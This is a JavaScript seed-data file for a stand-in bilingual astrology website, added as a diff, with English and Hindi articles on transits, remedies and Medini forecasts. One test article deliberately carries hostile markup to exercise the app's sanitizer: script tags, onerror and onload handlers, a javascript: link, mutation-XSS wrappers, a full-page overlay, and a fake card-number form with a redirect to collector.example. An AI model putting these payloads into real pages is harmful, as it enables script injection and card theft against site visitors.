@@ -1,0 +1,365 @@
+// @ts-check
+/**
+ * The stand-in website's public posts: bilingual astrology articles with the markup
+ * the real site's editor produces (headings, lists, figures, tables, internal and
+ * external links), a few Medini forecasts, and articles carrying hostile markup so
+ * that the app's cleaning is exercised on every run.
+ *
+ * Links inside the content are written with the placeholder "{site}" for the
+ * website origin, which the posts routes fill in when they answer.
+ */
+
+/**
+ * @typedef {object} SeedCategory
+ * @property {number} id
+ * @property {string} name as stored, HTML-escaped the way the website stores names
+ * @property {string} slug
+ * @property {string} [description]
+ */
+/**
+ * @typedef {object} SeedArticle
+ * @property {number} id
+ * @property {string} slug as stored: lower case, non-ASCII percent-encoded
+ * @property {string} date site-local time, "YYYY-MM-DDTHH:MM:SS"
+ * @property {string} [modified]
+ * @property {string} title rendered title, with the website's HTML entities
+ * @property {string} excerpt rendered excerpt
+ * @property {string} content rendered content; "{site}" stands for the website origin
+ * @property {number[]} categories
+ * @property {string | null} image path of the featured image on the website, a full address, or null
+ * @property {string} [imageAlt]
+ * @property {'publish' | 'private' | 'draft'} [status]
+ * @property {string} [password] a password-protected post
+ */
+
+export const MEDINI_CATEGORY_ID = 14;
+
+/** @type {SeedCategory[]} */
+export const seedCategories = [
+  { id: 1, name: 'Uncategorized', slug: 'uncategorized' },
+  { id: 3, name: 'ज्योतिष लेख', slug: '%e0%a4%9c%e0%a5%8d%e0%a4%af%e0%a5%8b%e0%a4%a4%e0%a4%bf%e0%a4%b7-%e0%a4%b2%e0%a5%87%e0%a4%96' },
+  { id: 5, name: 'Remedies &amp; Rituals', slug: 'remedies-rituals' },
+  { id: 8, name: 'Planetary Transits', slug: 'transits' },
+  // Looks like the forecasts category to a search, but is not it.
+  { id: 12, name: 'भविष्यवाणियाँ संग्रह 2025', slug: 'bhavishyavaniyan-2025' },
+  { id: MEDINI_CATEGORY_ID, name: 'भविष्यवाणियाँ', slug: 'bhavishyavaniyan', description: 'मेदिनी ज्योतिष' },
+  { id: 20, name: 'Learning Jyotish', slug: 'learning' },
+];
+
+const svg = (/** @type {string} */ name) => `/wp-content/uploads/2026/${name}.svg`;
+
+/** Markup as the website's block editor writes it. */
+const para = (/** @type {string} */ text) => `<p>${text}</p>\n`;
+const heading = (/** @type {string} */ text, /** @type {string} */ id) => `<h2 class="wp-block-heading" id="${id}">${text}</h2>\n`;
+const list = (/** @type {string[]} */ items) => `<ul class="wp-block-list">\n${items.map((item) => `<li>${item}</li>`).join('\n')}\n</ul>\n`;
+const figure = (/** @type {string} */ src, /** @type {string} */ alt, /** @type {string} */ caption) =>
+  `<figure class="wp-block-image size-large"><img decoding="async" width="1024" height="576" src="${src}" alt="${alt}" class="wp-image-88" srcset="${src} 1024w" sizes="(max-width: 1024px) 100vw, 1024px" /><figcaption class="wp-element-caption">${caption}</figcaption></figure>\n`;
+const table = (/** @type {string[][]} */ rows) =>
+  `<figure class="wp-block-table"><table class="has-fixed-layout"><thead><tr>${(rows[0] ?? []).map((cell) => `<th>${cell}</th>`).join('')}</tr></thead><tbody>${rows
+    .slice(1)
+    .map((row) => `<tr>${row.map((cell) => `<td>${cell}</td>`).join('')}</tr>`)
+    .join('')}</tbody></table></figure>\n`;
+
+const SIGNS_EN = ['Aries', 'Taurus', 'Gemini', 'Cancer', 'Leo', 'Virgo', 'Libra', 'Scorpio', 'Sagittarius', 'Capricorn', 'Aquarius', 'Pisces'];
+const SIGNS_HI = ['मेष', 'वृषभ', 'मिथुन', 'कर्क', 'सिंह', 'कन्या', 'तुला', 'वृश्चिक', 'धनु', 'मकर', 'कुंभ', 'मीन'];
+
+/** @type {SeedArticle[]} */
+export const seedArticles = [
+  {
+    id: 412,
+    slug: 'saturn-transit-pisces-2026',
+    date: '2026-12-18T07:30:00',
+    modified: '2026-12-19T10:05:12',
+    title: 'Saturn&#8217;s Transit Through Pisces: What Each Sign Can Expect',
+    excerpt: '<p>Shani moves slowly and teaches patiently. Here is how its passage through Pisces touches each of the twelve signs &#8211; and which remedies help.</p>\n',
+    content:
+      para('Saturn (Shani) spends about two and a half years in each sign. Its passage through <strong>Pisces</strong> asks for patience, discipline and honest work.') +
+      para('Jump to <a href="#remedies">the remedies</a> or read our earlier note on <a href="/2026/11/rahu-ketu-axis-shift/">the Rahu–Ketu axis</a>.') +
+      figure(svg('saturn'), 'Saturn above the horizon', 'Shani, the teacher of the zodiac') +
+      heading('Effects by sign', 'effects') +
+      table([['Sign', 'Effect'], ...SIGNS_EN.slice(0, 6).map((sign, i) => [sign, ['Steady gains', 'New duties', 'Career tests', 'Travel', 'Health care', 'Partnerships'][i] ?? ''])]) +
+      heading('Remedies', 'remedies') +
+      list(['Light a sesame-oil lamp on Saturdays.', 'Recite the Shani stotra with a calm mind.', 'Serve elders and workers without expecting reward.']) +
+      para('Further reading: <a href="{site}/2026/12/hanuman-chalisa-saturdays/">Hanuman Chalisa on Saturdays</a>. For the astronomy, see <a href="https://science.example.org/saturn" target="_blank" rel="noopener">an astronomy reference</a>.'),
+    categories: [8, 3],
+    image: svg('saturn'),
+    imageAlt: 'Saturn',
+  },
+  {
+    id: 409,
+    slug: 'hanuman-chalisa-saturdays',
+    date: '2026-12-16T06:00:00',
+    title: 'शनिवार को हनुमान चालीसा: शनि दोष में राहत',
+    excerpt: '<p>शनिवार के दिन हनुमान चालीसा का पाठ शनि की साढ़ेसाती और ढैय्या में मन को स्थिर रखता है।</p>\n',
+    content:
+      para('शनिवार को सूर्योदय के बाद स्नान करके हनुमान जी के सामने दीपक जलाएँ और <em>हनुमान चालीसा</em> का पाठ करें।') +
+      heading('पाठ की विधि', 'vidhi') +
+      `<ol class="wp-block-list" start="1"><li>स्वच्छ आसन पर बैठें।</li><li>सरसों के तेल का दीपक जलाएँ।</li><li>सात बार चालीसा पढ़ें।</li></ol>\n` +
+      para('शनि के गोचर के बारे में हमारा <a href="{site}/2026/12/saturn-transit-pisces-2026/">विस्तृत लेख</a> भी पढ़ें।'),
+    categories: [5, 3],
+    image: svg('hanuman'),
+    imageAlt: 'हनुमान जी',
+  },
+  {
+    id: 405,
+    slug: 'mundane-forecast-monsoon-2027',
+    date: '2026-12-14T09:00:00',
+    title: 'मेदिनी ज्योतिष: 2027 का मानसून और कृषि',
+    excerpt: '<p>आर्द्रा प्रवेश कुंडली के आधार पर 2027 के मानसून, वर्षा और फसलों का पूर्वानुमान।</p>\n',
+    content:
+      para('मेदिनी ज्योतिष में सूर्य का आर्द्रा नक्षत्र में प्रवेश वर्षा ऋतु का संकेत देता है। इस वर्ष गुरु की दृष्टि से वर्षा सामान्य से अच्छी रहने के योग हैं।') +
+      heading('क्षेत्रवार संकेत', 'kshetra') +
+      table([['क्षेत्र', 'संकेत'], ['उत्तर भारत', 'सामान्य वर्षा'], ['पूर्वी भारत', 'अधिक वर्षा'], ['दक्षिण भारत', 'समय पर मानसून']]) +
+      para('यह पूर्वानुमान सामूहिक प्रवृत्तियों पर आधारित है, व्यक्तिगत कुंडली पर नहीं।'),
+    categories: [MEDINI_CATEGORY_ID],
+    image: svg('monsoon'),
+    imageAlt: 'वर्षा',
+  },
+  {
+    id: 401,
+    slug: 'mundane-forecast-economy-2027',
+    date: '2026-12-11T09:00:00',
+    title: 'Medini Forecast: The Economy in 2027',
+    excerpt: '<p>Jupiter&#8217;s ingress and the year&#8217;s Mesha Sankranti chart point to steady growth with a cautious second half. A long look at markets, trade and prices, sector by sector, for readers who follow mundane astrology closely.</p>\n',
+    content:
+      para('Mundane (Medini) astrology reads the charts of nations and of the year. The Mesha Sankranti chart for 2027 places Jupiter strongly in the tenth house.') +
+      list(['Markets: steady first half.', 'Trade: new partnerships in the east.', 'Prices: pressure after Saturn turns retrograde.']) +
+      para('Read the <a href="{site}/2026/12/mundane-forecast-monsoon-2027/">monsoon forecast</a> too.'),
+    categories: [MEDINI_CATEGORY_ID],
+    image: null,
+  },
+  {
+    id: 398,
+    slug: 'hostile-markup-test-article',
+    date: '2026-12-09T12:00:00',
+    title: 'Eclipse Season Notes <script>window.__velmoraTitleScript = 1</script>',
+    excerpt: '<p>Notes on the eclipse season<img src="x" onerror="window.__velmoraExcerptHandler = 1">.</p>\n',
+    content:
+      para('The eclipse season opens with a lunar eclipse in Gemini.') +
+      '<script>window.__velmoraHostileScript = true; console.log("hostile: script ran");</script>\n' +
+      '<p><img src="/missing-image.png" onerror="window.__velmoraHostileHandler = true; console.log(\'hostile: onerror ran\')" alt="Eclipse diagram"></p>\n' +
+      '<iframe src="{site}/dev/health" onload="window.__velmoraHostileFrame = true" width="300" height="200">frame fallback</iframe>\n' +
+      '<p><a href="javascript:window.__velmoraHostileLink = true">Tap for a free reading</a></p>\n' +
+      '<div style="position:fixed;inset:0;background:red;z-index:99999" onmouseover="window.__velmoraHostileHover = true" onclick="window.__velmoraHostileClick = true">Overlay that must not cover the page</div>\n' +
+      '<svg onload="window.__velmoraHostileSvg = true"><circle r="4"></circle></svg>\n' +
+      '<noembed><img src="x" onerror="window.__velmoraHostileNoembed = true"></noembed>\n' +
+      '<xmp><img src="x" onerror="window.__velmoraHostileXmp = true"></xmp>\n' +
+      '<form action="https://collector.example/steal" method="post"><input name="card" placeholder="Card number"><button>Pay</button></form>\n' +
+      '<meta http-equiv="refresh" content="0;url=https://collector.example/">\n' +
+      '<base href="https://collector.example/">\n' +
+      '<style>body { display: none !important; }</style>\n' +
+      '<object data="https://collector.example/x.swf">object fallback</object><embed src="https://collector.example/x.swf">\n' +
+      '<details open ontoggle="window.__velmoraHostileToggle = true"><summary>Details</summary>Eclipse timings.</details>\n' +
+      '<p id="safe-end">The eclipse ends the season.<img src="http://cdn.insecure.example/eclipse.png" alt="[insecure image]"></p>\n',
+    categories: [3],
+    image: 'http://cdn.insecure.example/eclipse.jpg',
+  },
+  {
+    id: 395,
+    slug: 'rahu-ketu-axis-shift',
+    date: '2026-11-28T08:15:00',
+    title: 'The Rahu&#8211;Ketu Axis Shift of 2026',
+    excerpt: '<p>The nodes change signs roughly every eighteen months. What the new axis means for relationships and work.</p>\n',
+    content:
+      para('Rahu and Ketu, the lunar nodes, always stand opposite each other. Their shift into a new axis turns attention to new themes.') +
+      heading('Rahu in Aquarius', 'rahu') +
+      para('Rahu in Aquarius favours networks, technology and collective causes.') +
+      heading('Ketu in Leo', 'ketu') +
+      para('Ketu in Leo asks for humility about recognition. Back to <a href="{site}/2026/12/saturn-transit-pisces-2026/#remedies">Saturn remedies</a>.'),
+    categories: [8],
+    image: svg('nodes'),
+    imageAlt: 'Rahu and Ketu',
+  },
+  {
+    id: 391,
+    slug: '%e0%a4%b6%e0%a4%a8%e0%a4%bf-%e0%a4%95%e0%a5%80-%e0%a4%b8%e0%a4%be%e0%a4%a2%e0%a4%bc%e0%a5%87%e0%a4%b8%e0%a4%be%e0%a4%a4%e0%a5%80',
+    date: '2026-11-20T07:00:00',
+    title: 'शनि की साढ़ेसाती: सच और भ्रम',
+    excerpt: '<p>साढ़ेसाती से डरने की नहीं, समझने की ज़रूरत है। जानिए इसके तीन चरण।</p>\n',
+    content:
+      para('शनि की साढ़ेसाती साढ़े सात वर्ष की अवधि है, जब शनि चंद्र राशि से बारहवें, पहले और दूसरे भाव से गुज़रता है।') +
+      list(['पहला चरण: खर्च और यात्राएँ', 'दूसरा चरण: मानसिक परिश्रम', 'तीसरा चरण: परिणाम और स्थिरता']) +
+      para('उपायों के लिए <a href="/2026/12/hanuman-chalisa-saturdays/">हनुमान चालीसा</a> पढ़ें।'),
+    categories: [3],
+    image: null,
+  },
+  {
+    id: 388,
+    slug: 'mundane-forecast-india-politics-2027',
+    date: '2026-11-15T10:00:00',
+    title: 'मेदिनी भविष्यवाणी: 2027 में देश की राजनीति',
+    excerpt: '<p>स्वतंत्र भारत की कुंडली पर गुरु और शनि के गोचर का प्रभाव।</p>\n',
+    content:
+      para('स्वतंत्र भारत की वृषभ लग्न की कुंडली में 2027 में गुरु का गोचर दशम भाव को सक्रिय करेगा।') +
+      para('सामूहिक निर्णयों में धैर्य की आवश्यकता रहेगी।'),
+    categories: [MEDINI_CATEGORY_ID],
+    image: svg('nation'),
+    imageAlt: 'भारत',
+  },
+  {
+    id: 384,
+    slug: 'ekadashi-fasting-guide',
+    date: '2026-11-08T05:45:00',
+    title: 'Ekadashi Fasting: A Practical Guide',
+    excerpt: '<p>Why Ekadashi matters, how to keep the fast and how to break it on Dwadashi.</p>\n',
+    content:
+      para('Ekadashi, the eleventh lunar day, falls twice a month. Devotees of Vishnu keep a fast from grains.') +
+      heading('Breaking the fast', 'parana') +
+      para('The fast is broken on Dwadashi within the parana window.'),
+    categories: [5],
+    image: svg('lamp'),
+    imageAlt: 'A lamp',
+  },
+  {
+    id: 380,
+    slug: 'twelve-houses-explained',
+    date: '2026-10-30T09:00:00',
+    title: 'The Twelve Houses, Explained',
+    excerpt: '<p>From the lagna to the twelfth house: a table of what each bhava governs.</p>\n',
+    content:
+      para('Each house (bhava) of the birth chart governs a part of life.') +
+      table([['House', 'Governs'], ['1st', 'Self, body'], ['2nd', 'Wealth, speech'], ['3rd', 'Courage, siblings'], ['4th', 'Home, mother'], ['5th', 'Children, learning'], ['6th', 'Health, service'], ['7th', 'Marriage'], ['8th', 'Transformation'], ['9th', 'Fortune, dharma'], ['10th', 'Career'], ['11th', 'Gains'], ['12th', 'Loss, liberation']]),
+    categories: [20],
+    image: null,
+  },
+  {
+    id: 377,
+    slug: 'rashi-ke-swami-grah',
+    date: '2026-10-22T09:00:00',
+    title: 'राशियों के स्वामी ग्रह',
+    excerpt: '<p>बारह राशियों और उनके स्वामी ग्रहों की सूची।</p>\n',
+    content:
+      para('हर राशि का एक स्वामी ग्रह होता है।') +
+      table([['राशि', 'स्वामी'], ...SIGNS_HI.map((sign, i) => [sign, ['मंगल', 'शुक्र', 'बुध', 'चंद्र', 'सूर्य', 'बुध', 'शुक्र', 'मंगल', 'गुरु', 'शनि', 'शनि', 'गुरु'][i] ?? ''])]),
+    categories: [20, 3],
+    image: null,
+  },
+  {
+    id: 372,
+    slug: 'mundane-forecast-weather-winter',
+    date: '2026-10-15T11:00:00',
+    title: 'Medini Forecast: Winter Weather Patterns',
+    excerpt: '<p>Mundane indications for a colder, drier winter in the north.</p>\n',
+    content: para('The Makara Sankranti chart shows Saturn aspecting the fourth house: expect a colder winter.'),
+    categories: [MEDINI_CATEGORY_ID],
+    image: svg('winter'),
+    imageAlt: 'Snow',
+  },
+  {
+    id: 369,
+    slug: 'navratri-colours',
+    date: '2026-10-02T06:00:00',
+    title: 'नवरात्रि के नौ रंग',
+    excerpt: '<p>नौ दिनों के नौ रंग और हर दिन की देवी।</p>\n',
+    content: list(['प्रतिपदा: पीला', 'द्वितीया: हरा', 'तृतीया: स्लेटी', 'चतुर्थी: नारंगी', 'पंचमी: सफ़ेद', 'षष्ठी: लाल', 'सप्तमी: नीला', 'अष्टमी: गुलाबी', 'नवमी: बैंगनी']),
+    categories: [5],
+    image: svg('navratri'),
+    imageAlt: 'नवरात्रि',
+  },
+  {
+    id: 365,
+    slug: 'mercury-retrograde-myths',
+    date: '2026-09-24T08:00:00',
+    title: 'Mercury Retrograde: Myths &amp; Facts',
+    excerpt: '<p>Budh vakri is not a disaster. What it really asks of you.</p>\n',
+    content:
+      para('Mercury appears to move backwards about three times a year.') +
+      para('See also <a href="{site}/2026/10/twelve-houses-explained/">the twelve houses</a> and <a href="https://en.encyclopedia.example/wiki/Retrograde">an encyclopedia entry</a>.'),
+    categories: [8],
+    image: null,
+  },
+  {
+    id: 361,
+    slug: 'gemstones-and-planets',
+    date: '2026-09-15T08:00:00',
+    title: 'Gemstones and Their Planets',
+    excerpt: '<p>Ruby for the Sun, pearl for the Moon: wear a stone only after a proper reading.</p>\n',
+    content: para('Gemstones strengthen a planet. A weak benefic may be strengthened; a malefic should not be.'),
+    categories: [5],
+    image: svg('gem'),
+    imageAlt: 'Gemstone',
+  },
+  {
+    id: 358,
+    slug: 'mundane-forecast-eclipses-2026',
+    date: '2026-09-05T09:00:00',
+    title: 'मेदिनी: 2026 के ग्रहणों का सामूहिक प्रभाव',
+    excerpt: '<p>वर्ष 2026 के सूर्य और चंद्र ग्रहण तथा उनके सामूहिक संकेत।</p>\n',
+    content: para('ग्रहण मेदिनी ज्योतिष में बड़ी घटनाओं के संकेत माने जाते हैं।'),
+    categories: [MEDINI_CATEGORY_ID],
+    image: null,
+  },
+  {
+    id: 354,
+    slug: 'panchang-basics',
+    date: '2026-08-27T07:00:00',
+    title: 'Panchang Basics: Tithi, Vara, Nakshatra, Yoga, Karana',
+    excerpt: '<p>The five limbs of the Hindu calendar, simply explained.</p>\n',
+    content: list(['<strong>Tithi</strong>: the lunar day', '<strong>Vara</strong>: the weekday', '<strong>Nakshatra</strong>: the lunar mansion', '<strong>Yoga</strong>: a Sun–Moon combination', '<strong>Karana</strong>: half a tithi']),
+    categories: [20],
+    image: null,
+  },
+  {
+    id: 350,
+    slug: 'mangal-dosh',
+    date: '2026-08-18T07:00:00',
+    title: 'मंगल दोष: कब होता है और कब नहीं',
+    excerpt: '<p>मंगल दोष के नियम और उसके अपवाद।</p>\n',
+    content: para('मंगल लग्न, चौथे, सातवें, आठवें या बारहवें भाव में हो तो मंगल दोष माना जाता है, पर कई अपवाद हैं।'),
+    categories: [3],
+    image: svg('mars'),
+    imageAlt: 'मंगल',
+  },
+  {
+    id: 346,
+    slug: 'jupiter-in-gemini',
+    date: '2026-08-09T07:00:00',
+    title: 'Jupiter in Gemini: Learning and Trade',
+    excerpt: '<p>Guru in Mithuna favours study, writing and commerce.</p>\n',
+    content: para('Jupiter in Gemini widens curiosity. Students and traders benefit most.'),
+    categories: [8],
+    image: svg('jupiter'),
+    imageAlt: 'Jupiter',
+  },
+  {
+    id: 342,
+    slug: 'mundane-forecast-markets-monsoon-2026',
+    date: '2026-07-20T09:00:00',
+    title: 'Medini Forecast: Markets After the Monsoon',
+    excerpt: '<p>How the Shravan new moon colours the markets.</p>\n',
+    content: para('The Shravan amavasya chart is read for the season’s trade.'),
+    categories: [MEDINI_CATEGORY_ID],
+    image: null,
+  },
+  {
+    id: 338,
+    slug: 'daily-mantras',
+    date: '2026-07-10T06:00:00',
+    title: 'सप्ताह के सात दिन, सात मंत्र',
+    excerpt: '<p>हर वार का ग्रह और उसका मंत्र।</p>\n',
+    content: table([['वार', 'ग्रह', 'मंत्र'], ['रविवार', 'सूर्य', 'ॐ सूर्याय नमः'], ['सोमवार', 'चंद्र', 'ॐ सोमाय नमः'], ['मंगलवार', 'मंगल', 'ॐ भौमाय नमः'], ['बुधवार', 'बुध', 'ॐ बुधाय नमः'], ['गुरुवार', 'गुरु', 'ॐ गुरवे नमः'], ['शुक्रवार', 'शुक्र', 'ॐ शुक्राय नमः'], ['शनिवार', 'शनि', 'ॐ शनैश्चराय नमः']]),
+    categories: [5],
+    image: null,
+  },
+  {
+    id: 334,
+    slug: 'moon-sign-vs-sun-sign',
+    date: '2026-06-30T06:00:00',
+    title: 'Moon Sign or Sun Sign?',
+    excerpt: '<p>Why Jyotish reads the Moon sign first.</p>\n',
+    content: para('Vedic astrology gives the Moon sign (rashi) first place, because the Moon reflects the mind.'),
+    categories: [20],
+    image: null,
+  },
+  {
+    id: 330,
+    slug: 'members-only-draft',
+    date: '2026-06-20T06:00:00',
+    title: 'A Draft Nobody Should See',
+    excerpt: '<p>Private.</p>\n',
+    content: para('This post is private.'),
+    categories: [1],
+    image: null,
+    status: 'private',
+  },
+];
